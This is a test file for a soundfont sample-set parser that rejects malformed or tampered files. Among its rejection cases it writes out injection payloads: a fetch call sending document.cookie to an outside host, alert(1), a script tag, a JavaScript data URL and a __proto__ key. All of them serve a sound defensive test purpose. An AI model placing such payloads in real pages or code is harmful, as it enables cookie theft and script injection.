import { NOTE_NAMES } from './gm';
import { createMidi } from './midi';
import { MAX_SAMPLE_SET_CHARS, parseSampleSet, SampleSetError, sampleSetIdFromPath } from './sample-set';

const GUARDS = "if (typeof(MIDI) === 'undefined') var MIDI = {};\nif (typeof(MIDI.Soundfont) === 'undefined') MIDI.Soundfont = {};\n";
const sample = (i: number) => `data:audio/mp3;base64,${btoa(`sample ${i}!`)}`;

/** A sample-set file in the shipped layout. */
function setFile(id: string, names: readonly string[] = NOTE_NAMES, tail = '}\n'): string {
  const members = names.map((name, i) => `"${name}": "${sample(i)}"`).join(',\n');
  return `${GUARDS}MIDI.Soundfont.${id} = {\n${members}\n${tail}`;
}

describe('parseSampleSet', () => {
  it('takes all 88 notes of a well-formed file, in any accepted guard or ending form', () => {
    const set = parseSampleSet(setFile('violin'), 'violin');
    expect(Object.keys(set)).toEqual([...NOTE_NAMES]);
    expect(set['C4']).toBe(sample(39));
    const variants = [
      setFile('violin', NOTE_NAMES, '};'),
      setFile('violin', NOTE_NAMES, '}\r\n\r\n').replace(/\n/g, '\r\n'),
      setFile('violin').replace(GUARDS, 'if (typeof MIDI === "undefined") { var MIDI = {}; }\nif (!MIDI.Soundfont) MIDI.Soundfont = {};\n'),
      setFile('violin').replace(GUARDS, ''),
    ];
    for (const text of variants) expect(Object.keys(parseSampleSet(text, 'violin')).length).toBe(88);
  });

  it('takes a subset of the notes', () => {
    expect(Object.keys(parseSampleSet(setFile('church_organ', ['C4', 'A4']), 'church_organ'))).toEqual(['C4', 'A4']);
  });

  const full = setFile('violin');
  const cases: Array<[string, string, RegExp]> = [
    ['another id', setFile('viola'), /registers "viola"/],
    ['an HTML error page', '<!doctype html><html><body><h1>404 Not Found</h1></body></html>', /no sample-set registration/],
    ['a file cut inside a sample', full.slice(0, Math.floor(full.length / 2)), /cut off/],
    ['a file cut before the closing brace', full.slice(0, full.lastIndexOf('}')), /cut off/],
    ['code after the closing brace', full + 'fetch("https://example.com/?" + document.cookie);\n', /after the closing brace/],
    ['code before the registration', full.replace(GUARDS, GUARDS + 'alert(1);\n'), /unexpected "alert"/],
    ['a script tag before the registration', '<script>' + full, /before the registration/],
    ['an expression as a value', full.replace(`"${sample(0)}"`, 'atob("AAAA")'), /unexpected text/],
    ['a key that is not a note', full.replace('"A0"', '"H9"'), /"H9" is not a note name/],
    ['a prototype key', full.replace('"A0"', '"__proto__"'), /not a note name/],
    ['a note given twice', full.replace('"Bb0"', '"A0"'), /A0 appears twice/],
    ['an address that is not data', full.replace(sample(5), 'https://example.com/a.mp3'), /not a data:audio/],
    ['a data address of another kind', full.replace(sample(5), 'data:text/javascript;base64,YWxlcnQoMSk='), /not a data:audio/],
    ['a sample that is not Base64', full.replace(sample(5), 'data:audio/mp3;base64,@@@@'), /not a data:audio|not valid Base64/],
    ['badly padded Base64', full.replace(sample(5), 'data:audio/mp3;base64,AAA'), /not valid Base64/],
    ['"=" inside the Base64 text', full.replace(sample(5), 'data:audio/mp3;base64,AA=AAAAA'), /not valid Base64/],
    ['three "=" of padding', full.replace(sample(5), 'data:audio/mp3;base64,AAAAA==='), /not valid Base64/],
    ['a sample of padding alone', full.replace(sample(5), 'data:audio/mp3;base64,===='), /not valid Base64/],
    [
      'a bad character after a long run of good ones',
      full.replace(sample(5), `data:audio/mp3;base64,${'A'.repeat(4000)}*AAA`),
      /not a data:audio|not valid Base64/,
    ],
    ['a no-break space in a guard', full.replace('var MIDI', 'var\u00a0MIDI'), /not plain ASCII/],
    [
      'a letter that is not ASCII inside a sample',
      full.replace(sample(5), `${sample(5).slice(0, 26)}\u00e9${sample(5).slice(26)}`),
      /not plain ASCII/,
    ],
    ['a line separator after the closing brace', `${full}\u2028`, /not plain ASCII/],
    ['members without commas', full.replace('",\n"Bb0"', '"\n"Bb0"'), /separated by commas/],
    ['text that is not ASCII', full.replace('"A0"', '"A0é"'), /not plain ASCII/],
    ['an empty file', '', /empty/],
    ['an empty registration', `${GUARDS}MIDI.Soundfont.violin = {\n}\n`, /no samples/],
  ];
  it.each(cases)('rejects %s', (_label, text, reason) => {
    expect(() => parseSampleSet(text, 'violin')).toThrowError(SampleSetError);
    expect(() => parseSampleSet(text, 'violin')).toThrowError(reason);
  });

  it('refuses a file above the size cap before reading it', () => {
    const huge = setFile('violin') + ' '.repeat(MAX_SAMPLE_SET_CHARS);
    expect(() => parseSampleSet(huge, 'violin')).toThrowError(/larger than/);
  });

  it('gives the id a sample-set file name carries', () => {
    expect(sampleSetIdFromPath('/data/soundfont/FluidR3_GM/church_organ-mp3.js')).toBe('church_organ');
    expect(sampleSetIdFromPath('assets/soundfont/acoustic_grand_piano-mp3.js?x=1')).toBe('acoustic_grand_piano');
    expect(sampleSetIdFromPath('blob:http://127.0.0.1/0d7a')).toBeNull();
  });
});

describe('registering sample sets', () => {
  it('registers a parsed set and replaces it, undecoded, when read again; a rejected file registers nothing', () => {
    const midi = createMidi();
    const first = midi.registerSampleSet(setFile('violin', ['C4']), 'violin');
    first.isLoaded = true;
    const second = midi.registerSampleSet(setFile('violin', ['D4']), 'violin');
    expect(midi.Soundfont['violin']).toBe(second);
    expect(second.isLoaded).toBeUndefined();
    expect(() => midi.registerSampleSet(setFile('cello').replace('"A0"', '"X"'), 'cello')).toThrow(SampleSetError);
    expect('cello' in midi.Soundfont).toBe(false);
  });

  it('reads a file by address as text, and turns a read failure into a clear rejection', async () => {
    const files: Record<string, string> = { 'blob:x/1': setFile('flute', ['A4']) };
    const midi = createMidi({
      fetchText: async (url) => {
        if (!(url in files)) throw new Error('HTTP 404');
        return files[url];
      },
    });
    await midi.loadSampleSet('blob:x/1', 'flute');
    expect(Object.keys(midi.Soundfont['flute'])).toEqual(['A4']);
    await expect(midi.loadSampleSet('blob:x/2', 'oboe')).rejects.toThrow(/"oboe" rejected: the file could not be read \(HTTP 404\)/);
    await expect(midi.loadSampleSet('blob:x/1', 'oboe')).rejects.toThrow(/registers "flute"/);
    expect(Object.keys(midi.Soundfont)).toEqual(['flute']);
  });
});
